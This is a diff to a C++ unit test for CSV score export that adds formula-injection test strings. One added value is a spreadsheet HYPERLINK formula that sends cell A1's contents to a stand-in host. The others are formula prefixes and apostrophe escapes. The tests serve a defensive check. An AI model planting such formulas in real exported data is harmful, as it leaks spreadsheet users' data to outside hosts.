@@ -424,8 +424,11 @@ TEST_F(Cli, ScoresFromCsvGiveTheSameScores)
     }
     const std::vector<std::string> texts = {
         all.substr(0, 150), all.substr(150), "\"", "a,b;c", "line\r\nbreak\n\r", " lead", "", std::string(150, ';'),
-        "\xEF\xBB\xBF" "bom", "\x81\x8D\x8F\x90\x9D"};
-    const std::vector<std::string> codes = {"PC1", "PC1", "PC01", "ZZ", "ZZ", "\"P,\r\n;", "", "12345678", "PCx"};
+        "\xEF\xBB\xBF" "bom", "\x81\x8D\x8F\x90\x9D",
+        // What a spreadsheet would run as a formula, and apostrophes before it or not.
+        "=HYPERLINK(\"http://x/\"&A1,\"click\")", "+1", "-1", "@SUM(A1)", "\tx", "\rx",
+        "'=1", "''-2", "'plain", "'"};
+    const std::vector<std::string> codes = {"PC1", "PC1", "PC01", "ZZ", "ZZ", "\"P,\r\n;", "", "12345678", "PCx", "-1", "=1"};
     for (int o = 0; o < 3; ++o) {
         auto* option = new TOption;
         option->Code = o == 2 ? "OP1" : codes[static_cast<std::size_t>(o) + 5];
